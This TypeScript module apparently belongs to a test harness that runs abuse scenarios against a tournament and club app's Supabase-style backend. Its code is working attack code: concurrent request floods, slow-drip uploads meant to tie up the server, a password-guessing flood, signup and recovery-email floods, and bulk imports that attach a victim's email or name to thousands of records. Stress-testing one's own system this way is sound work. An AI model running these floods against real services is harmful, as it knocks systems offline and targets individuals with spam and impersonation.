import { randomUUID } from 'node:crypto'
import { request } from 'node:http'
import { setTimeout as pause } from 'node:timers/promises'
import { createAsking, LINE } from '../night/asking.ts'
import { times } from '../night/club.ts'

/** What strangers have, and what they know of the others. */
export interface Place {
  url: string
  anonKey: string
  /** Tokens of accounts that anybody can make. */
  guests: string[]
  /** Of accounts with clubs of their own. */
  owners: { token: string; club: string | null }[]
  victim: { name: string; email: string }
  /** One that is played. */
  tournament: string
}

/** It ends by itself, or as soon as `isOver` says so. */
type Trick = (isOver: () => boolean) => Promise<unknown>

const AT_ONCE = 200
const NOTED = 3000
const SLOW_FILES = 100
const FILE_BYTES = 5_000_000

/** A phone number that nobody has. */
const randomPhone = () => `+7999${Math.random().toFixed(7).slice(2)}`

/** Files that never end to arrive. */
function sendSlowly({ url, anonKey }: Place, token?: string) {
  const posting = request(`${url}/storage/v1/object/gallery/avatars/${randomUUID()}.jpg`, {
    method: 'POST',
    headers: {
      ...LINE,
      apikey: anonKey,
      authorization: `Bearer ${token}`,
      'content-type': 'image/jpeg',
      'content-length': FILE_BYTES,
    },
  })
  posting.on('error', () => {})
  const dripping = setInterval(() => posting.write('.'), 1000)
  return () => {
    clearInterval(dripping)
    posting.destroy()
  }
}

/** What somebody tries who has the source, some accounts and a script. */
export function listTricks(place: Place) {
  const { askAs, count } = createAsking(place.url, place.anonKey)
  const visitor = askAs()
  const guests = place.guests.map(askAs)
  const owners = place.owners.map(({ token, club }) => ({ club, ask: askAs(token) }))

  /** Sends as many requests as that, some at a time. */
  const flood =
    (most: number, send: (nth: number) => Promise<unknown>): Trick =>
    async (isOver) => {
      let sent = 0
      await Promise.all(
        times(AT_ONCE, async () => {
          while (sent < most && !isOver()) await send(sent++)
        }),
      )
    }
  const oneOf = <One>(list: One[], nth: number) => list[nth % list.length] as One
  const note = (describe: () => object) =>
    flood(NOTED / 100, (nth) => {
      const { ask, club } = oneOf(owners, nth)
      const p_people = times(100, () => ({ player_id: null, updates: false, ...describe() }))
      return ask('rpc/import_club_players', { p_clan_id: club, p_people })
    })

  const tricks: Record<string, Trick> = {
    'results of nothing': flood(2500, (nth) =>
      oneOf(guests.slice(0, 5), nth)('/functions/v1/calculate-elo', { tournament_id: 'nonsense' }),
    ),
    'entries to nothing': flood(1400, (nth) => {
      const entry = { p_tournament_id: randomUUID(), p_player_id: randomUUID() }
      return oneOf(guests, nth)('rpc/register_tournament_safe', entry)
    }),
    'changes that are refused': flood(100, (nth) => {
      const payload = { p_ticket_id: randomUUID(), p_tournament_id: place.tournament }
      const p_changes = times(4000, () => ({ id: randomUUID(), action: 'use_tournament_ticket', payload }))
      return oneOf(guests.slice(0, 2), nth)('rpc/send_waiting_changes', { p_changes })
    }),
    'wrong passwords': flood(2000, (nth) =>
      visitor('/auth/v1/token?grant_type=password', {
        email: `nobody${nth}@strangers.example`,
        password: 'wrong!',
      }),
    ),
    'guests without end': flood(600, () => visitor('/auth/v1/signup', { data: { full_name: 'Чужой' } })),
    'letters to nobody': flood(600, (nth) =>
      visitor('/auth/v1/recover', { email: `nobody${nth}@strangers.example` }),
    ),
    'clubs that are none': flood(1500, (nth) => visitor('rpc/open_club', { p_subdomain: `guess-${nth}` })),
    async 'files that never arrive'(isOver) {
      const files = times(SLOW_FILES, () => sendSlowly(place, place.owners[0]?.token))
      while (!isOver()) await pause(100)
      for (const end of files) end()
    },
    "3,000 with one's e-mail": note(() => ({ name: `Чужой ${randomUUID()}`, email: place.victim.email })),
    "3,000 of one's name": note(() => ({ name: place.victim.name, phone: randomPhone() })),
    'people sought by thousands': flood(100, (nth) => {
      const { ask, club } = oneOf(owners, nth)
      const p_people = times(1000, () => ({ name: 'Кто', phone: randomPhone() }))
      return ask('rpc/find_players', { p_clan_id: club, p_people })
    }),
  }
  return { tricks, count }
}
